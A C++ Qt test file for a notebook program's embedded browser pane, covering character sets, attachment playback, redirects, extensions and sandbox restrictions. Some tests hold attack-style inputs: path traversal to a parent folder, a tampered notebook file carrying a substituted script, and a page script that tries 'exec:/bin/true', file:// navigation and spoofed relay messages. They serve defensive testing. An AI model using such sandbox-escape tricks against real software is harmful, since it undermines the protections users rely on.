    const QByteArray euc = QByteArray::fromHex("c6fccbdcb8eca5c6a5ada5b9a5c8");
    const QString page16 = QStringLiteral("<html><body><p>") + words + QStringLiteral("</p></body></html>");
    const QByteArray utf16 = "\xFF\xFE" + QByteArray(reinterpret_cast<const char*>(page16.utf16()), page16.size() * 2);
    struct Case {
        const char* name;
        QByteArray bytes;
        const char* charset;  // the one the page shows in
    };
    const Case cases[] = {
        {"meta.html", "<html><head><meta charset=\"utf-8\"></head><body><p>" + utf8 + "</p></body></html>", "UTF-8"},
        {"equiv.html", "<html><head><meta http-equiv=\"Content-Type\" content=\"text/html; charset=EUC-JP\"></head><body><p>" + euc +
                           "</p></body></html>", "EUC-JP"},
        {"mark.html", "\xEF\xBB\xBF<html><body><p>" + utf8 + "</p></body></html>", "UTF-8"},
        {"wide.html", utf16, "UTF-16LE"},
        {"page.xhtml", "<?xml version=\"1.0\" encoding=\"EUC-JP\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><p>" + euc +
                           "</p></body></html>", "EUC-JP"},
        {"sjis.html", "<html><head><meta charset=\"Shift_JIS\"></head><body><p>" + sjis + "</p></body></html>", "Shift_JIS"},
        {"bare.html", "<html><body><p>" + sjis + "</p></body></html>", "Shift_JIS"},
        {"bare.txt", sjis, "Shift_JIS"},
    };
    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
    for (const Case& c : cases)
        Write(temp.filePath(QStringLiteral("book/") + QLatin1String(c.name)), c.bytes);

    // What a document shows: the last segment of its address, its character set and its text.
    struct Shown {
        QString charset;
        QString text;
    };
    std::map<QString, Shown> shown;
    const QString report = QStringLiteral("document.characterSet + '|' + (document.body ? document.body.innerText"
                                          " : document.documentElement.textContent).trim() + '|' + location.href");
    const auto keep = [&shown](const QString& reported) {
        const QStringList parts = reported.split(QLatin1Char('|'));
        if (parts.size() == 3)
            shown[parts[2].section(QLatin1Char('/'), -1)] = Shown{parts[0], parts[1]};
    };
    const auto expect = [&](const char* name, const char* charset, const char* how) {
        const auto found = shown.find(QLatin1String(name));
        ASSERT_NE(found, shown.end()) << name << how;
        EXPECT_EQ(found->second.charset.toStdString(), charset) << name << how;
        EXPECT_EQ(found->second.text, words) << name << how;
    };
    const auto loaded = [](T_Browser& pane, const std::string& url) {
        return QTest::qWaitFor([&] {
            return pane.LocationUrl().rfind(url, 0) == 0 && pane.RunScript(QStringLiteral("document.readyState")).toString() == "complete";
        }, 20000);
    };

    // Framed in a node's page, with a node whose text declares another character set. The frames
    // are other origins: the program's own script in each of them reports it, put in the pane
    // while it shows another node (in a trusted notebook, where a script's listeners run).
    testsupport::NotebookFixture notebook;
    T_TreeNode* web = notebook.Plain("web");
    web->Ext = "html";
    std::string frames = "<html><head><meta charset=\"utf-8\"></head><body><p>" + win::QStringToSjis(words) + "</p>";
    for (const Case& c : cases)
        frames += "<iframe src=\"./" + std::string(c.name) + "\"></iframe>";
    web->Body = frames + "<iframe src=\"node:/memo\"></iframe></body></html>\r\n";
    notebook.Plain("memo")->Body = "<html><head><meta charset=\"utf-8\"></head><body>" + win::QStringToSjis(words) + "</body></html>\r\n";
    T_TreeNode* first = notebook.Plain("first");
    first->Ext = "html";
    first->Body = "<html><body>first</body></html>\r\n";
    notebook.Save(Path("book/frames.qon"));
    T_Browser* pane = ShowWebNode(Path("book/frames.qon"));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(loaded(*pane, "qon://doc/"));
    pane->AddDocumentScript(QStringLiteral("charset-report"),
                            QStringLiteral("window.addEventListener('load', function () { console.log('charset-report|' + %1); });").arg(report),
                            true);
    auto own = pane->OnConsoleMessage;
    pane->OnConsoleMessage = [&keep, own](const std::string& text) {
        const QString message = win::SjisToQString(text);
        if (!message.startsWith(QLatin1String("charset-report|")))
            return own && own(text);
        keep(message.mid(15));
        return true;
    };
    TfraPage* book = control->GetActivePage();
    book->Tree()->SelectNode(FindTitle(*book, "first"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !shown.empty(); }, 20000));
    shown.clear();
    book->Tree()->SelectNode(FindTitle(*book, "web"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return shown.size() == std::size(cases) + 2; }, 20000)) << shown.size();
    for (const Case& c : cases)
        expect(c.name, c.charset, " framed");
    expect("memo", "Shift_JIS", " framed node");
    const std::string page = pane->LocationUrl();
    expect(page.substr(page.rfind('/') + 1).c_str(), "Shift_JIS", " the node's page");

    // As the pane's page, named by a node's first line.
    for (const Case& c : cases) {
        shown.clear();
        pane = ShowWebNode(WriteWebBook(">>> file://./" + std::string(c.name), "html", c.name), false);
        ASSERT_NE(pane, nullptr) << c.name;
        ASSERT_TRUE(loaded(*pane, "qon-folder:/" + std::string(c.name))) << c.name;
        keep(pane->RunScript(report).toString());
        expect(c.name, c.charset, " as the pane's page");
    }
}

// A trusted notebook's attachment page runs its script; another program then writes the notebook
// file over, with a new file under its name or in place, of the same size or not. Shown again,
// the page runs the script the load read or none, never the other program's: a new file under
// the name leaves the loaded one to the page, and bytes written in place are refused, which the
// bar across the pane says. The page comes framed by the node's page (through the relay) and as
// the node's page itself, named by its first line (through the scheme's handler).
TEST_F(PageBrowserFilesTest, AnAttachmentPageOfATrustedNotebookRunsOnlyTheScriptItsLoadRead)
{
    // The attachment's script makes as many frames of its own as it says; the page that frames
    // it counts them, a number no other origin hides.
    const auto attachmentPage = [](int frames, const std::string& padding) {
        return "<html><body><script>/*" + padding + "*/for (var i = 0; i < " + std::to_string(frames) +
               "; ++i) document.body.appendChild(document.createElement('iframe'));"
               "document.documentElement.setAttribute('data-ran', '" + std::to_string(frames) + "');</script></body></html>";
    };
    const std::string framing = R"html(<html><body><script>var loads = 0;</script>
<iframe src="node:/web/inner.html" onload="document.body.setAttribute('data-frames', frames[0].length + '/' + (++loads))"></iframe>
</body></html>)html";
    int made = 0;
    const auto writeBook = [&](const std::string& file, const std::string& body, const std::string& inner) {
        const std::string work = Path("work-" + std::to_string(++made));
        std::filesystem::create_directories(work);
        testsupport::NotebookFixture notebook;
        T_TreeNode* web = notebook.Plain("web");
        web->Ext = "html";
        web->Body = body + "\r\n";
        testsupport::Spit(T_NoteFile::AttachmentWorkFileName(work, 1), inner);
        web->AddAttachment("inner.html", 1 | R_Attach::kInWorkFile);
        notebook.root->KeepIndex = -1;
        notebook.file.SaveToFile(file, {}, work, "", notebook.root);
    };

    struct Case {
        const char* what;
        bool inPlace;
        std::string padding;  // of the other program's script
    };
    const Case cases[] = {
        {"a file of the same size put under its name", false, ""},
        {"a longer file put under its name", false, std::string(3000, 'x')},
        {"written in place, same size", true, ""},
        {"written in place, longer", true, std::string(3000, 'x')},
    };
    for (const bool framed : {true, false}) {
        for (const Case& c : cases) {
            SCOPED_TRACE(std::string(c.what) + (framed ? ", framed" : ", by the first line"));
            const std::string book = "rewritten-" + std::to_string(made);
            ASSERT_TRUE(QDir(temp.path()).mkpath(QString::fromStdString(book)));
            const std::string file = Path(book + "/web.qon");
            const std::string body = framed ? framing : ">>> node:/web/inner.html";
            writeBook(file, body, attachmentPage(1, ""));
            T_NoteSheet* sheet = OpenWebNode(file, true);
            ASSERT_NE(sheet, nullptr);
            T_Browser* pane = sheet->BrowserPane();
            // What the shown page tells of the attachment's script: the frames it made.
            const auto ran = [&] {
                return pane->RunScript(framed ? QStringLiteral("document.body ? document.body.getAttribute('data-frames') : null")
                                              : QStringLiteral("document.documentElement.getAttribute('data-ran')"))
                    .toString();
            };
            ASSERT_TRUE(QTest::qWaitFor([&] { return ran() == (framed ? QLatin1String("1/1") : QLatin1String("1")); }, 20000)) << ran().toStdString();

            const std::string other = Path(book + "/other.qon");
            writeBook(other, body, attachmentPage(2, c.padding));
            if (c.padding.empty()) {
                ASSERT_EQ(std::filesystem::file_size(other), std::filesystem::file_size(file));
            }
            if (c.inPlace) {
                const QByteArray bytes = QByteArray::fromStdString(testsupport::Slurp(other));
                QFile inPlace(QString::fromStdString(file));
                ASSERT_TRUE(inPlace.open(QIODevice::ReadWrite));
                ASSERT_EQ(inPlace.write(bytes), bytes.size());
                inPlace.close();
            } else {
                std::filesystem::rename(other, file);
            }

            int loads = 0;
            const QMetaObject::Connection counting = QObject::connect(pane, &web::TWebView::loadFinished, [&loads] { ++loads; });
            sheet->ExtensionChanged();
            ASSERT_TRUE(QTest::qWaitFor([&] { return loads > 0; }, 20000));
            QObject::disconnect(counting);
            const T_ScriptsBar* bar = sheet->findChild<T_ScriptsBar*>();
            ASSERT_NE(bar, nullptr);
            if (c.inPlace) {
                // Refused: the page shows without it, and the bar says why.
                EXPECT_TRUE(QTest::qWaitFor([&] { return ran() == (framed ? QLatin1String("0/1") : QString()); }, 20000)) << ran().toStdString();
                EXPECT_TRUE(QTest::qWaitFor([&] { return bar->isVisible() && !bar->Notice().isEmpty(); }, 10000));
                // The check goes by blocks of the notebook's file and refuses the attachments
                // nobody changed along with the one that was: the bar speaks of the file.
                EXPECT_TRUE(bar->Notice().contains(QStringLiteral("ノートのファイル"))) << bar->Notice().toStdString();
                EXPECT_FALSE(bar->Notice().contains(QStringLiteral("書き換えられた添付ファイル"))) << bar->Notice().toStdString();
                EXPECT_FALSE(bar->AllowButton()->isVisible()) << "the notebook is trusted";
            } else {
                EXPECT_TRUE(QTest::qWaitFor([&] { return ran() == (framed ? QLatin1String("1/1") : QLatin1String("1")); }, 20000)) << ran().toStdString();
                EXPECT_TRUE(bar->Notice().isEmpty());
                EXPECT_FALSE(bar->isVisible());
            }
        }
    }
}

// A film attached to a node plays and seeks from its place in the notebook file, read as the
// player takes it on the relay's thread: the window's thread reads next to nothing of it, however
// often the player asks.
TEST_F(PageBrowserFilesTest, AFilmAttachedToANodeIsReadOffTheWindowsThread)
{
    // What this thread has read through system calls so far.
    const auto readByThisThread = [] {
        QFile io(QStringLiteral("/proc/thread-self/io"));
        if (!io.open(QIODevice::ReadOnly))
            return qint64{-1};
        for (const QByteArray& line : io.readAll().split('\n'))
            if (line.startsWith("rchar:"))
                return line.mid(6).trimmed().toLongLong();
        return qint64{-1};
    };
    // A sound of 1,000 seconds: 8 kHz, 8 bits, one channel.
    constexpr quint32 kSamples = 8'000'000;
    const auto le = [](quint32 value, int bytes) {
        std::string out;
        for (int i = 0; i < bytes; ++i)
            out += char((value >> (8 * i)) & 0xFF);
        return out;
    };
    std::string film = "RIFF" + le(36 + kSamples, 4) + "WAVEfmt " + le(16, 4) + le(1, 2) + le(1, 2) + le(8000, 4) + le(8000, 4) +
                       le(1, 2) + le(8, 2) + "data" + le(kSamples, 4);
    film.resize(film.size() + kSamples, char(0x80));

    ASSERT_TRUE(QDir(temp.path()).mkpath("film/work"));
    testsupport::NotebookFixture notebook;
    T_TreeNode* web = notebook.Plain("web");
    web->Ext = "html";
    web->Body = "<html><body><audio id=\"film\" preload=\"auto\" src=\"node:/web/film.wav\"></audio></body></html>\r\n";
    testsupport::Spit(T_NoteFile::AttachmentWorkFileName(Path("film/work"), 1), film);
    web->AddAttachment("film.wav", 1 | R_Attach::kInWorkFile);
    notebook.root->KeepIndex = -1;
    notebook.file.SaveToFile(Path("film/film.qon"), {}, Path("film/work"), "", notebook.root);

    T_Browser* pane = ShowWebNode(Path("film/film.qon"), false);
    ASSERT_NE(pane, nullptr);
    ASSERT_GE(readByThisThread(), 0);
    const qint64 before = readByThisThread();
    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->RunScript(QStringLiteral("document.getElementById('film').duration")).toDouble() > 999; }, 20000));
    for (const int second : {900, 100, 500, 990}) {
        SCOPED_TRACE(second);
        pane->RunScript(QStringLiteral("document.getElementById('film').currentTime = %1;").arg(second));
        EXPECT_TRUE(QTest::qWaitFor([&] {
            return pane->RunScript(QStringLiteral("var f = document.getElementById('film');"
                                                  "!f.seeking && f.readyState >= 2 && Math.abs(f.currentTime - %1) < 1").arg(second)).toBool();
        }, 20000));
    }
    const qint64 read = readByThisThread() - before;
    EXPECT_LT(read, qint64(film.size() / 4)) << "the window's thread read " << read << " bytes while the film played";
}

TEST_F(PageBrowserFilesTest, APageShowsImagesBesideItsNotebookAndNothingAFolderHigher)
{
    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
    QImage image(7, 5, QImage::Format_RGB32);
    image.fill(Qt::blue);
    ASSERT_TRUE(image.save(temp.filePath("book/near.png")));
    ASSERT_TRUE(image.save(temp.filePath("book/.hidden.png")));
    ASSERT_TRUE(image.save(temp.filePath("far.png")));
    T_Browser* pane = ShowWebNode(WriteWebBook(
        "<html><body><img id=\"near\" src=\"./near.png\"><img id=\"far\" src=\"./../far.png\">"
        "<img id=\"hidden\" src=\"./.hidden.png\"><img id=\"abs\" src=\"" + Path("far.png") + "\"></body></html>"));
    ASSERT_NE(pane, nullptr);
    const auto width = [&](const char* id) {
        return pane->RunScript(QStringLiteral("var i = document.getElementById('%1'); i && i.complete ? i.naturalWidth : -1").arg(QLatin1String(id))).toInt();
    };
    ASSERT_TRUE(QTest::qWaitFor([&] { return width("near") >= 0 && width("far") >= 0 && width("hidden") >= 0 && width("abs") >= 0; }, 10000));
    EXPECT_EQ(width("near"), 7);
    EXPECT_EQ(width("far"), 0);
    EXPECT_EQ(width("hidden"), 0);
    EXPECT_EQ(width("abs"), 0);
}

// A wiki page takes the program's style sheet, and its "./" pictures come from the notebook's
// folder, by addresses that name neither folder's path.
TEST_F(PageBrowserFilesTest, AWikiPageTakesTheProgramsStyleSheetAndTheFoldersPicturesByTheirAddresses)
{
    ASSERT_TRUE(QDir(temp.path()).mkpath("program"));
    Write(temp.filePath("program/wiki.css"), "#styled { display: block; width: 77px; }");
    Write(temp.filePath("program/wiki.template"), "<html><head></head><body>BODY</body></html>");
    T_BrowserConverters::ProgramFolder = Path("program");
    T_BrowserConverters::ForgetTemplate();
    std::vector<R_WikiRequest> asked;
    T_BrowserConverters::WikiToHtml = [&asked](const R_WikiRequest& request) {
        asked.push_back(request);
        return "<html><head><link rel=\"stylesheet\" href=\"" + request.StyleSheet + "\"></head><body>"
               "<span id=\"styled\">x</span><img id=\"pic\" src=\"" + request.BaseFolder + "./pic.png\"></body></html>";
    };
    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
    QImage image(9, 4, QImage::Format_RGB32);
    image.fill(Qt::red);
    ASSERT_TRUE(image.save(temp.filePath("book/pic.png")));
    T_Browser* pane = ShowWebNode(WriteWebBook("wiki text", "wiki"));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->RunScript(QStringLiteral("document.getElementById('pic').complete")).toBool(); }, 10000));
    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(), 9);
    EXPECT_EQ(pane->RunScript(QStringLiteral("document.getElementById('styled').offsetWidth")).toInt(), 77);
    ASSERT_FALSE(asked.empty());
    EXPECT_EQ(asked.back().StyleSheet.find(temp.path().toStdString()), std::string::npos);
    EXPECT_EQ(asked.back().BaseFolder.find(temp.path().toStdString()), std::string::npos);
    T_BrowserConverters::WikiToHtml = nullptr;
    T_BrowserConverters::ProgramFolder.clear();
    T_BrowserConverters::ForgetTemplate();
}

// A node whose first line leads to a page beside the notebook shows that page from the
// folder's address.
TEST_F(PageBrowserFilesTest, ARedirectToAPageBesideTheNotebookShowsItFromTheFoldersAddress)
{
    ASSERT_TRUE(QDir(temp.path()).mkpath("book"));
    Write(temp.filePath("book/beside.html"), "<html><body><p>the page beside</p></body></html>");
    T_Browser* pane = ShowWebNode(WriteWebBook(">>> file://./beside.html"));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->PlainText().contains(QLatin1String("the page beside")); }, 10000));
    EXPECT_EQ(pane->LocationUrl(), "qon-folder:/beside.html");
}

// A plain node given the extension "html" while the browser view is on shows as its page at once;
// given back "txt", it shows in the editor.
TEST_F(PageBrowserFilesTest, ANodeGivenTheHtmlExtensionShowsAsAPageAtOnce)
{
    T_NoteSheet* sheet = OpenWebNode(WriteWebBook("<html><body><p id=\"p\">now a page</p></body></html>", "txt"), false);
    ASSERT_NE(sheet, nullptr);
    EXPECT_FALSE(sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing));

    // 拡張子一括変更: the row of the node's extension renamed to the given one.
    const auto renameAll = [&](const char* ext) {
        testsupport::ScriptedPrompter prompter;
        prompter.AnswerDialog<TfrmChangeExt>([&](TfrmChangeExt& d) {
            d.btnEditClick();
            return vcl::mrOk;
        });
        prompter.AnswerDialog<TfrmEditExt>([&](TfrmEditExt& d) {
            d.cmbExt->setEditText(QString::fromLatin1(ext));
            return vcl::mrOk;
        });
        control->ChangeExtensions();
    };
    // 書式 → テキスト拡張子: the node selected in the tree gets the given one.
    const auto renameSelected = [&](const char* ext) {
        testsupport::ScriptedPrompter prompter;
        prompter.AnswerDialog<TfrmEditExt>([&](TfrmEditExt& d) {
            d.cmbExt->setEditText(QString::fromLatin1(ext));
            return vcl::mrOk;
        });
        control->ExecuteRichCommand(kRichExt);
    };
    struct Case {
        const char* command;
        std::function<void(const char*)> rename;
        const char* plainExt;  // the extension that shows the text again
    };
    const Case cases[] = {{"拡張子一括変更", renameAll, "txt"}, {"テキスト拡張子", renameSelected, "txt"},
                          {"テキスト拡張子, cleared", renameSelected, ""}};
    for (const Case& c : cases) {
        c.rename("html");
        EXPECT_TRUE(QTest::qWaitFor([&] {
            Settle();
            return sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing) && sheet->BrowserPane()->PlainText().contains(QLatin1String("now a page"));
        }, 10000)) << c.command;
        c.rename(c.plainExt);
        Settle();
        EXPECT_EQ(sheet->Node()->Ext, c.plainExt) << c.command;
        EXPECT_FALSE(sheet->GetFlag(T_NoteSheet::kFlagBrowserShowing)) << c.command;
        EXPECT_TRUE(sheet->PlainEditor().isVisible()) << c.command;
    }
}

// A page's script follows no link: not to a file, not to another notebook, not through the
// pane's click relay, not in a new window. The user's own click on the same link is followed.
TEST_F(PageBrowserFilesTest, APagesScriptFollowsNoLinkButTheUsersClickDoes)
{
    testsupport::FakeLinkActions actions;
    actions.folders.insert("/tmp");
    control->SetLinkActions(&actions);
    T_Browser* pane = ShowWebNode(WriteWebBook(
        R"(<html><body><a id="go" style="display:block;height:40px" href="node:/other.qon?/A">other</a><script>
var tries = [
  function () { location.href = 'file:///tmp/'; },
  function () { location.href = 'node:/other.qon?/A'; },
  function () { location.href = 'exec:/bin/true'; },
  function () { console.log('orrelin-link:0:n:file:///tmp/'); },
  function () { console.log('orrelin-link::n:node:/other.qon?/A'); },
  function () { window.open('node:/other.qon?/A'); },
  function () { window.open('https://example.invalid/'); },
  function () { document.getElementById('go').click(); },
];
var step = 0;
(function next() { if (step < tries.length) { try { tries[step++](); } catch (e) {} setTimeout(next, 150); }
  else document.title = 'tried'; })();
</script></body></html>)"));
    ASSERT_NE(pane, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return pane->Title() == QLatin1String("tried"); }, 15000));
    QTest::qWait(500);
    Settle();
    EXPECT_TRUE(actions.calls.empty()) << actions.calls.front();

    QTest::mouseClick(pane->Surface(), Qt::LeftButton, {}, QPoint(10, 20));
    EXPECT_TRUE(QTest::qWaitFor([&] {
        Settle();
        return !actions.calls.empty();
    }, 10000));
    ASSERT_EQ(actions.calls.size(), 1u);
    EXPECT_EQ(actions.calls.front(), "node /other.qon?/A");
    control->SetLinkActions(nullptr);
}

} // namespace
